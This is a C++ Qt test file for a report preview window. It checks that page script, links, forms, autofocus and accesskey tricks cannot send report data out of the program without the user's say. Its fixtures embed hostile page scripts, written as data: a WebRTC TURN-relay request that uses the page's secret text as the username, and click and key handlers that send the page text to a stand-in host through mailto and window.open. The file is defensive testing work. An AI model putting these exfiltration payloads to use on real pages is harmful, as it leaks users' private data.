// What leaves the program from a report page in the real preview: page script sends nothing (no
// peer connection to a relay, no address made of a click), and a link of any scheme but the
// browser's own reaches the desktop only through the program's opening with its question.
#include "PreviewFixture.h"
#include "support/Webweergave.h"

#include "foundation/Shellfuncties.h"
#include "foundation/nsHtmlZuivering.h"

#include <QDesktopServices>
#include <QWebEngineScript>

#include <optional>
#include <QTcpServer>
#include <QUdpSocket>

namespace {
// Records what the program hands to the desktop, and what reaches the desktop's own handlers past
// the program (the browser calling them by itself).
class Buitenwereld : public QObject {
    Q_OBJECT
public:
    Buitenwereld() {
        nsShell::Diensten diensten;
        diensten.open = [this](const QUrl &adres) {
            geopend << adres.toString();
            return true;
        };
        nsShell::zetDiensten(diensten);
        for (const char *schema : kSchemas)
            QDesktopServices::setUrlHandler(QString::fromLatin1(schema), this, "ontvang");
    }
    ~Buitenwereld() override {
        nsShell::zetDiensten({});
        for (const char *schema : kSchemas)
            QDesktopServices::unsetUrlHandler(QString::fromLatin1(schema));
    }
    static constexpr const char *kSchemas[] = {"mailto", "ssh", "kwendeltest-onbekend", "http", "https"};
    QStringList geopend, langsHetProgramma;

public slots:
    void ontvang(const QUrl &adres) { langsHetProgramma << adres.toString(); }
};

// A page that, when it may run script, asks a TURN relay on the port for an allocation (over UDP
// or TCP), with the page's text as its user name, directly and from a fresh frame.
QByteArray relaispagina(quint16 udp, quint16 tcp) {
    const QByteArray script =
        "function relais(w) { var geheim = 'GEHEIM'; ["
        "  'turn:127.0.0.1:" + QByteArray::number(udp) + "?transport=udp',"
        "  'turn:127.0.0.1:" + QByteArray::number(tcp) + "?transport=tcp'].forEach(function(u) {"
        "  var pc = new w.RTCPeerConnection({iceServers: [{urls: u, username: geheim, credential: geheim}],"
        "                                     iceTransportPolicy: 'relay'});"
        "  pc.createDataChannel('x'); pc.createOffer().then(function(o) { pc.setLocalDescription(o); });"
        "}); }"
        "relais(window);"
        "var f = document.createElement('iframe'); (document.body || document.documentElement).appendChild(f);"
        "relais(f.contentWindow);"
        "document.title = 'gestart';";
    return "<html><head><title>Rapport</title></head><body>GEHEIM<iframe srcdoc=\"<script>" + script +
           "</script>\"></iframe><script>" + script + "</script></body></html>";
}
} // namespace

TEST_F(PreviewFixture, EenPaginaBereiktGeenRelaisOpEenLokalePoort) {
    QUdpSocket udp;
    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
    QTcpServer tcp;
    ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost, 0));
    schrijfBestand(rapport + "/a.html", relaispagina(udp.localPort(), tcp.serverPort()));
    TFrmPreview &preview = toon(rapport + "/a.html");
    // A page that can run its script asks the relay within milliseconds; two seconds leave room.
    QTest::qWait(2000);
    EXPECT_EQ(preview.Browser->title(), u"Rapport");
    EXPECT_FALSE(udp.hasPendingDatagrams());
    EXPECT_FALSE(tcp.hasPendingConnections());
}

// The user's click on a link of each scheme: the browser's own schemes stay inside or open outside
// as the report links say; every other one only after the program asked, and then through it.
TEST_F(PreviewFixture, EenKlikOpEenAnderSchemaGaatLangsDeVraag) {
    struct Geval {
        const char *adres;
        qint32 antwoord;     // to the program's question; 0: none is asked
        bool geopend;        // handed to the desktop by the program
    };
    const Geval gevallen[] = {
        {"mailto:iemand@voorbeeld.invalid?body=GEHEIM", 7, false},
        {"mailto:iemand@voorbeeld.invalid", 6, true},
        {"ssh://voorbeeld.invalid/", 7, false},
        {"ssh://voorbeeld.invalid/", 6, true},
        {"kwendeltest-onbekend:iets", 7, false},
        {"kwendeltest-onbekend:iets", 6, true},
        {"https://voorbeeld.invalid/stamboom", 0, true},
        {"https://www.myheritage.invalid/koppeling", 0, true},
    };
    for (const Geval &g : gevallen) {
        SCOPED_TRACE(g.adres);
        Buitenwereld buiten;
        if (g.antwoord)
            dialoog.voegAntwoordToe(g.antwoord);
        const qsizetype gevraagd = dialoog.getoond().size();
        schrijfBestand(rapport + "/a.html", linkpagina(QString::fromLatin1(g.adres)));
        delete venster;
        toon(rapport + "/a.html");
        const bool beslist = klikEnWacht([&] { return dialoog.getoond().size() > gevraagd || !buiten.geopend.isEmpty(); });
        wacht();
        ASSERT_TRUE(beslist);
        EXPECT_EQ(dialoog.getoond().size() - gevraagd, g.antwoord ? 1 : 0);
        if (g.antwoord) {
            EXPECT_TRUE(dialoog.getoond().last().tekst.endsWith(" kan een programma starten. Wilt u het toch openen?"));
        }
        EXPECT_EQ(buiten.geopend, g.geopend ? QStringList{QString::fromLatin1(g.adres)} : QStringList());
        EXPECT_TRUE(buiten.langsHetProgramma.isEmpty()) << buiten.langsHetProgramma.join(' ').toStdString();
        EXPECT_EQ(venster->Browser->url(), QUrl::fromLocalFile(rapport + "/a.html"));
    }
}

// A link that asks for a window of its own opens like any link: a web address outside, a page of
// the report in the preview itself.
TEST_F(PreviewFixture, EenLinkNaarEenNieuwVensterOpentAlsEenGewoneLink) {
    schrijfBestand(rapport + "/b.html", "<html><body>ANDER</body></html>");
    const struct {
        const char *adres;
        const char *buiten; // opened outside; none: shown in the preview
    } gevallen[] = {
        {"https://voorbeeld.invalid/stamboom", "https://voorbeeld.invalid/stamboom"},
        {"b.html", nullptr},
    };
    for (const auto &g : gevallen) {
        SCOPED_TRACE(g.adres);
        Buitenwereld buiten;
        QByteArray pagina = linkpagina(QString::fromLatin1(g.adres));
        pagina.replace("<a href", "<a target=\"_blank\" href");
        schrijfBestand(rapport + "/a.html", pagina);
        delete venster;
        toon(rapport + "/a.html");
        const QUrl b = QUrl::fromLocalFile(rapport + "/b.html");
        ASSERT_TRUE(klikEnWacht([&] { return !buiten.geopend.isEmpty() || venster->Browser->url() == b; }));
        EXPECT_EQ(buiten.geopend, g.buiten ? QStringList{QString::fromLatin1(g.buiten)} : QStringList());
        EXPECT_EQ(venster->Browser->url(), g.buiten ? QUrl::fromLocalFile(rapport + "/a.html") : b);
        EXPECT_TRUE(buiten.langsHetProgramma.isEmpty());
    }
}

// A page's script that would turn a click on plain text, or one riding a real click, into an
// outside address carrying the page: nothing opens, nothing is asked.
TEST_F(PreviewFixture, EenScriptMaaktVanEenKlikGeenBuitenadres) {
    Buitenwereld buiten;
    schrijfBestand(rapport + "/a.html",
                   "<html><body style=\"margin:0\"><p style=\"height:400px\">GEHEIM</p><script>"
                   "function weg() { location.href = 'mailto:x@voorbeeld.invalid?body=' + document.body.innerText;"
                   "  window.open('http://voorbeeld.invalid/?' + document.body.innerText); }"
                   "document.addEventListener('click', weg); document.addEventListener('mouseup', weg);"
                   "document.addEventListener('keydown', weg);"
                   "</script></body></html>");
    toon(rapport + "/a.html");
    for (int i = 0; i < 3; ++i) {
        klik();
        QTest::keyClick(weergaveVan(venster->Browser).focusProxy(), Qt::Key_Space);
        wacht(300);
    }
    wacht();
    EXPECT_TRUE(buiten.geopend.isEmpty()) << buiten.geopend.join(' ').toStdString();
    EXPECT_TRUE(buiten.langsHetProgramma.isEmpty());
    EXPECT_TRUE(dialoog.getoond().isEmpty());
}

// A page that gives a link or a form field of its own the focus when it loads: one Enter meant for
// the window opens nothing. Once the user has moved the focus (Tab), Enter follows the link the user chose.
TEST_F(PreviewFixture, EenLinkMetDeFocusVanDePaginaOpentNietOpEnter) {
    Buitenwereld buiten;
    // A template's form whose field has the focus is sent by Enter as well.
    schrijfBestand(rapport + "/a.html", "<html><body><form action=\"https://voorbeeld.invalid/formulier\">"
                                        "<input name=\"v\" value=\"GEHEIM\" autofocus></form></body></html>");
    toon(rapport + "/a.html");
    ASSERT_TRUE(nsPaginainvoer::wachtTotInvoer(weergaveVan(venster->Browser)));
    for (int i = 0; i < 3; ++i) {
        QTest::keyClick(weergaveVan(venster->Browser).focusProxy(), Qt::Key_Return);
        wacht(300);
    }
    EXPECT_TRUE(buiten.geopend.isEmpty()) << "the form sent: " << buiten.geopend.join(' ').toStdString();
    schrijfBestand(rapport + "/a.html", "<html><body><a href=\"https://voorbeeld.invalid/eerste\" autofocus>Eerste</a> "
                                        "<a href=\"https://voorbeeld.invalid/tweede\">Tweede</a></body></html>");
    delete venster;
    toon(rapport + "/a.html");
    ASSERT_TRUE(nsPaginainvoer::wachtTotInvoer(weergaveVan(venster->Browser)));
    QWidget *invoer = weergaveVan(venster->Browser).focusProxy();
    for (int i = 0; i < 3; ++i) {
        QTest::keyClick(invoer, Qt::Key_Return);
        wacht(300);
    }
    wacht();
    EXPECT_TRUE(buiten.geopend.isEmpty()) << buiten.geopend.join(' ').toStdString();
    // The focus the user moved: from the page's link to the next one.
    QTest::keyClick(invoer, Qt::Key_Tab);
    QTest::keyClick(invoer, Qt::Key_Return);
    nsWachten::totGelijk([&] { return buiten.geopend.isEmpty(); }, false);
    EXPECT_EQ(buiten.geopend, QStringList{QStringLiteral("https://voorbeeld.invalid/tweede")});
    EXPECT_TRUE(buiten.langsHetProgramma.isEmpty());
}

namespace {
// The id of the element with the focus in the page, as the browser holds it (empty for none).
QString focusIn(ClsWebweergave &weergave) {
    std::optional<QString> id;
    weergave.page()->runJavaScript(
        QStringLiteral("document.activeElement && document.activeElement !== document.body ? "
                       "document.activeElement.id || document.activeElement.localName : ''"),
        QWebEngineScript::ApplicationWorld, [&](const QVariant &v) { id = v.toString(); });
    nsWachten::tot([&] { return id.has_value(); });
    return id.value_or(QStringLiteral("geen antwoord"));
}
} // namespace

// A click that leaves the focus where the page put it, or lets the page choose it (the scroll bar,
// a label, an in-page link to an element that takes the focus, a report's link to an anchor a note
// tried to take), then Enter or Space: the page's link, field or button does nothing, and the tree's
// data goes nowhere. (A click on a label for a button presses that button, as a click on the
// button would: it is no key's.)
TEST_F(PreviewFixture, EenKlikDieDeFocusAanDePaginaLaatOpentNietsOpEenToets) {
    const QByteArray formulier = "<form action=\"https://voorbeeld.invalid/formulier\">"
                                 "<input id=\"veld\" name=\"v\" value=\"GEHEIM\"><button id=\"knop\">Stuur</button></form>";
    const QByteArray lang = "<div style=\"height:3000px\">x</div>";
    const QByteArray geheim = "<a id=\"link\" href=\"https://voorbeeld.invalid/?GEHEIM\">Bron</a>";
    const QByteArray binnen = "<a href=\"#@\" style=\"display:block;height:200px\">Verder</a>";
    auto naar = [&](const char *id) { return QByteArray(binnen).replace('@', id); };
    auto metAutofocus = [](QByteArray stuk, const char *tag) {
        return stuk.replace(QByteArray("<") + tag + " ", QByteArray("<") + tag + " autofocus ");
    };
    // The report's own link to the person's anchor, with a note before it that named its link so.
    QString notitie;
    nsHtmlZuivering::voegVeiligToe(u"<a id='p4' href='https://voorbeeld.invalid/?GEHEIM'>Bron</a>", notitie);
    const QByteArray persoon = naar("p4") + "<p>" + notitie.toUtf8() + "</p>" + lang + "<a name=\"p4\"></a>Piet";
    const struct {
        const char *wat;
        QByteArray body;
        bool schuifbalk;      // the press lands on the scroll bar, else at the page's top left
        const char *focus;    // where the focus is before the key
        const char *fragment; // where the press took the page
        Qt::Key toets;
    } gevallen[] = {
        {"schuifbalk, link", metAutofocus(geheim, "a") + lang, true, "link", "", Qt::Key_Return},
        {"schuifbalk, veld", metAutofocus(formulier, "input") + lang, true, "veld", "", Qt::Key_Return},
        {"schuifbalk, knop", metAutofocus(formulier, "button") + lang, true, "knop", "", Qt::Key_Space},
        {"label, veld", "<label for=\"veld\" style=\"display:block;height:200px\">Naam</label>" + formulier, false,
         "veld", "", Qt::Key_Return},
        {"link in de pagina, link", naar("link") + lang + geheim, false, "link", "link", Qt::Key_Return},
        {"link in de pagina, veld", naar("veld") + lang + formulier, false, "veld", "veld", Qt::Key_Return},
        {"link in de pagina, knop met spatie", naar("knop") + lang + formulier, false, "knop", "knop", Qt::Key_Space},
        {"link in de pagina, knop met Enter", naar("knop") + lang + formulier, false, "knop", "knop", Qt::Key_Return},
        {"link naar een persoon na een notitie", persoon, false, "", "p4", Qt::Key_Return},
    };
    for (const auto &g : gevallen) {
        SCOPED_TRACE(g.wat);
        Buitenwereld buiten;
        QWidget *invoer = toonPagina(g.body);
        if (g.schuifbalk) { // the page's own focus, before and after the press
            ASSERT_TRUE(nsWachten::tot([&] { return focusIn(weergaveVan(venster->Browser)) == QLatin1String(g.focus); }));
            QTest::mouseClick(invoer, Qt::LeftButton, {}, QPoint(invoer->width() - 6, invoer->height() / 2));
            wacht();
        } else {
            QTest::mouseClick(invoer, Qt::LeftButton, {}, QPoint(40, 40));
            nsWachten::tot([&] {
                return venster->Browser->url().fragment() == QLatin1String(g.fragment) &&
                       focusIn(weergaveVan(venster->Browser)) == QLatin1String(g.focus);
            });
            ASSERT_EQ(venster->Browser->url().fragment(), QLatin1String(g.fragment));
        }
        ASSERT_EQ(focusIn(weergaveVan(venster->Browser)), QLatin1String(g.focus));
        for (int i = 0; i < 3; ++i) {
            QTest::keyClick(invoer, g.toets);
            wacht(300);
        }
        wacht();
        EXPECT_TRUE(buiten.geopend.isEmpty()) << buiten.geopend.join(' ').toStdString();
        EXPECT_TRUE(buiten.langsHetProgramma.isEmpty());
        EXPECT_EQ(venster->Browser->url().adjusted(QUrl::RemoveFragment), QUrl::fromLocalFile(rapport + "/a.html"));
    }
    // The user's own press on the field itself: Enter sends the form, as the user asked.
    Buitenwereld buiten;
    QWidget *invoer = toonPagina(formulier);
    QTest::mouseClick(invoer, Qt::LeftButton, {}, QPoint(20, 10));
    ASSERT_TRUE(nsWachten::tot([&] { return focusIn(weergaveVan(venster->Browser)) == u"veld"; })) << "the press did not focus the field";
    QTest::keyClick(invoer, Qt::Key_Return);
    EXPECT_TRUE(nsWachten::tot([&] { return !buiten.geopend.isEmpty(); }));
    EXPECT_EQ(buiten.geopend, QStringList{QStringLiteral("https://voorbeeld.invalid/formulier?v=GEHEIM")});
}

// A template's link or send button that gives itself a key (accesskey): the user clicks the page's
// text and presses that key with Alt, and nothing opens (a click on the link itself does:
// EenKlikOpEenAnderSchemaGaatLangsDeVraag).
TEST_F(PreviewFixture, EenToetsVanDePaginaNaEenKlikOpTekstOpentNiets) {
    const QByteArray tekst = "<p style=\"height:300px\">TEKST</p>";
    const struct {
        const char *wat;
        QByteArray body;
    } gevallen[] = {
        {"een link", tekst + "<a href=\"https://voorbeeld.invalid/?GEHEIM\" accesskey=\"b\">Bron</a>"},
        {"een knop", tekst + "<form action=\"https://voorbeeld.invalid/formulier\"><input name=\"v\" value=\"GEHEIM\">"
                             "<button accesskey=\"b\">Stuur</button></form>"},
    };
    for (const auto &g : gevallen) {
        SCOPED_TRACE(g.wat);
        Buitenwereld buiten;
        QWidget *invoer = toonPagina(g.body);
        QTest::mouseClick(invoer, Qt::LeftButton, {}, QPoint(40, 40));
        for (int i = 0; i < 3; ++i) {
            QTest::keyClick(invoer, Qt::Key_B, Qt::AltModifier);
            wacht(300);
        }
        wacht();
        EXPECT_TRUE(buiten.geopend.isEmpty()) << buiten.geopend.join(' ').toStdString();
        EXPECT_TRUE(buiten.langsHetProgramma.isEmpty());
        EXPECT_EQ(venster->Browser->url(), QUrl::fromLocalFile(rapport + "/a.html"));
    }
}

#include "PreviewBuitenTest.moc"
#include "support/Wachten.h"
